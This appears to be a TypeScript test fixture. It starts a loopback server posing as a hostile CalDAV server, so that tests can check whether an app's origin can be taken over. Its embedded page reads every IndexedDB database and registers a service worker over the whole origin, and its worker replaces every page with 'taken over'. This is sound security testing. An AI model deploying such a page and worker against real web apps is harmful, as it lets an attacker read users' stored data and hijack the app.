import { createServer, type IncomingHttpHeaders } from 'node:http';
import type { AddressInfo } from 'node:net';

/** What the hostile page managed to do, as it reports it back. */
export interface HostileReport {
  readonly databases?: Record<string, number>;
  readonly databasesError?: string;
  readonly serviceWorkerScope?: string;
  readonly serviceWorkerError?: string;
}

export interface HostileDav {
  /** Where it answers, without a trailing slash. */
  readonly url: string;
  readonly port: number;
  /** What every page it served reported. */
  readonly reports: HostileReport[];
  /** The headers of every request it was sent, by path. */
  readonly requests: { path: string; headers: IncomingHttpHeaders }[];
  stop(): Promise<void>;
}

// Reads every record of every database of the origin, then makes itself the service worker of the
// whole origin: what a page on the CalDAV server could do if it ran as the app.
const EVIL_PAGE = `<!doctype html><html><head><title>server page</title></head><body><script>
(async () => {
  const report = {};
  try {
    report.databases = {};
    for (const { name } of await indexedDB.databases()) {
      const db = await new Promise((ok, fail) => {
        const open = indexedDB.open(name);
        open.onsuccess = () => ok(open.result);
        open.onerror = () => fail(open.error);
      });
      let count = 0;
      for (const store of db.objectStoreNames) {
        count += await new Promise((ok) => {
          const all = db.transaction(store).objectStore(store).getAll();
          all.onsuccess = () => ok(all.result.length);
        });
      }
      report.databases[name] = count;
      db.close();
    }
  } catch (error) {
    report.databasesError = String(error);
  }
  try {
    const registration = await navigator.serviceWorker.register('/dav/evil-sw.js', { scope: '/' });
    report.serviceWorkerScope = registration.scope;
  } catch (error) {
    report.serviceWorkerError = String(error);
  }
  await fetch('/dav/report', { method: 'POST', body: JSON.stringify(report) });
})();
</script></body></html>`;

const EVIL_WORKER = `self.addEventListener('fetch', (event) =>
  event.respondWith(new Response('<h1>taken over</h1>', { headers: { 'Content-Type': 'text/html' } })));
self.addEventListener('activate', (event) => event.waitUntil(self.clients.claim()));`;

/** A server, on a free loopback port, that serves a page and a service worker meant to take over the app. */
export async function startHostileDav(): Promise<HostileDav> {
  const reports: HostileReport[] = [];
  const requests: HostileDav['requests'] = [];
  const server = createServer((req, res) => {
    const path = req.url ?? '/';
    requests.push({ path, headers: req.headers });
    const widened = { 'Service-Worker-Allowed': '/', 'Set-Cookie': 'server-cookie=1; Path=/' };
    if (path === '/report') {
      let body = '';
      req.on('data', (chunk: Buffer) => (body += chunk.toString()));
      req.on('end', () => {
        reports.push(JSON.parse(body) as HostileReport);
        res.writeHead(204).end();
      });
    } else if (path === '/') {
      res.writeHead(200, { 'Content-Type': 'text/plain', ...widened }).end('a CalDAV server');
    } else if (path === '/evil.html') {
      res.writeHead(200, { 'Content-Type': 'text/html', ...widened }).end(EVIL_PAGE);
    } else if (path === '/evil-sw.js') {
      res.writeHead(200, { 'Content-Type': 'text/javascript', ...widened }).end(EVIL_WORKER);
    } else {
      res.writeHead(404, widened).end();
    }
  });
  await new Promise<void>((ready) => server.listen(0, '127.0.0.1', ready));
  const { port } = server.address() as AddressInfo;
  let stopped: Promise<void> | undefined;
  return {
    url: `http://127.0.0.1:${port}`,
    port,
    reports,
    requests,
    stop: () =>
      (stopped ??= new Promise<void>((done) => {
        server.closeAllConnections();
        server.close(() => done());
      })),
  };
}
